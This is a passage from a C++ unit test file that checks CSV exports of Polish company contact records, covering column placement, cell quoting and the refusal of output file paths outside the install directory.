  EXPECT_NE(raw.find(",Wsp\xF3\xB3ma\xB3\xBFonek,Zaw\xF3" "d\r\n"), std::string::npos);

  // Only firms with a non-blank e-mail are listed, still in Id order.
  const auto rows = python_rows("contacts.csv", ',');
  // Firms 1, 3 (deleted, still listed) and 4; 2 has no e-mail, 5 only blanks.
  ASSERT_EQ(rows.size(), 4u);
  std::vector<std::string> titles;
  for (const char* t : kTitles) titles.push_back(hex(t));
  EXPECT_EQ(rows[0], titles);

  const uint32_t ids[] = {1, 3, 4};
  for (std::size_t k = 0; k < 3; ++k) {
    SCOPED_TRACE(ids[k]);
    const Firmy& f = firm(ids[k]);
    // All 92 cells start empty. Only the listed columns carry a firm's data or a fixed value.
    std::vector<std::string> want(92);
    const std::pair<int, std::string> filled[] = {
        {4, f.nazwa.str()},          {9, f.ulica.str()},     {12, f.miasto.str()},
        {14, f.kod_pocztowy.str()},  {31, f.fax.str()},      {41, f.telefon.str()},
        {49, f.email.str()},         {50, "SMTP"},           {51, f.nazwa.str() + " (" + f.email.str() + ")"},
        {58, "Normalny"},            {69, f.konto.str()},    {77, "Nieokreślone"},
        {78, "Normalna"},            {79, "FAŁSZ"},          {81, "00-0-0"},
        {86, "00-0-0"},
    };
    // The column numbers are 1-based, so 4 (nazwa) goes to cell index 3.
    for (const auto& [column, text] : filled) want[static_cast<std::size_t>(column - 1)] = text;
    EXPECT_EQ(rows[k + 1], hex_cells(want));
  }
  // The name with a comma, a semicolon and quotes is one cell.
  EXPECT_NE(raw.find(",,,\"Kowal, Nowak; \"\"Syn\"\"\",,"), std::string::npos);
}

TEST_F(FirmExport, ExportsRefuseNamesOutsideTheInstallDirectory) {
  // The install directory is "inst" inside the test's directory.
  fs::create_directories("inst/dat");
  const fs::path outer = fs::current_path();
  fs::current_path("inst");
  const std::string absolute = (outer / "abs.csv").string();
  // Both exports receive the same refused paths and must return -1 for each one and for a null
  // name.
  const std::function<int(const char*)> exports[] = {
      [](const char* path) { return mgs_Firmy_to_csv(';', path); },
      [](const char* path) { return mgs_Firmy_email_to_csv(',', path); },
  };
  for (const auto& run : exports) {
    // The cases cover a parent escape, an absolute path outside "inst", a backslash name, a
    // missing directory, and an empty name.
    for (const char* path : {"../x.csv", absolute.c_str(), "dat\\x.csv", "brak/x.csv", ""}) {
      SCOPED_TRACE(path);
      EXPECT_EQ(run(path), -1);
    }
    EXPECT_EQ(run(nullptr), -1);
  }
  // None of the refused names may have left a file or directory behind, inside or outside "inst".
  EXPECT_FALSE(fs::exists(outer / "x.csv"));
  EXPECT_FALSE(fs::exists(outer / "abs.csv"));
  EXPECT_FALSE(fs::exists("dat\\x.csv"));
  EXPECT_FALSE(fs::exists("brak"));
  // Another separator: a cell that holds it is quoted too.
  Firmy_ref* ref = Firmy_tab_gets_Id(_mgs->_Firmy_tab, 5, VTAB_CMP_EQUAL);
  ASSERT_EQ(Firmy_tab_update_nr_skype(_mgs->_Firmy_tab, ref, "a\tb", vtab_writer()), 0);
  Firmy_ref_delete(&ref);
  // With a tab as the separator, a value holding a tab is quoted. The last cell is still followed
  // by the separator and CR LF.
  ASSERT_EQ(mgs_Firmy_to_csv('\t', "tab.csv"), 0);
  EXPECT_NE(read_bytes("tab.csv").find("\t\"a\tb\"\t\r\n"), std::string::npos);
  fs::current_path(outer);
}

}  // namespace
